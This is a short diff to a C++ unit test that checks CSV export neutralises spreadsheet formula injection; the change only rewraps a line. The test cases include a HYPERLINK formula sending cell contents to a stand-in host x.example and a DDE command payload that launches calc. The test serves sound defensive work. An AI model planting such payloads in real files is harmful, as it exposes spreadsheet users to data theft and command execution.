@@ -204,7 +204,8 @@ TEST_F(ExportWritersTest, CsvCellsThatASpreadsheetWouldEvaluateOpenAsText)
         const char* field;
     };
     const Case cases[] = {
-        {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"点我\"\")\""},
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")",
+         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"点我\"\")\""},
         {"=cmd|' /C calc'!A0", "\"'=cmd|' /C calc'!A0\""},
         {"+1+2", "\"'+1+2\""},
         {"-2+3", "\"'-2+3\""},
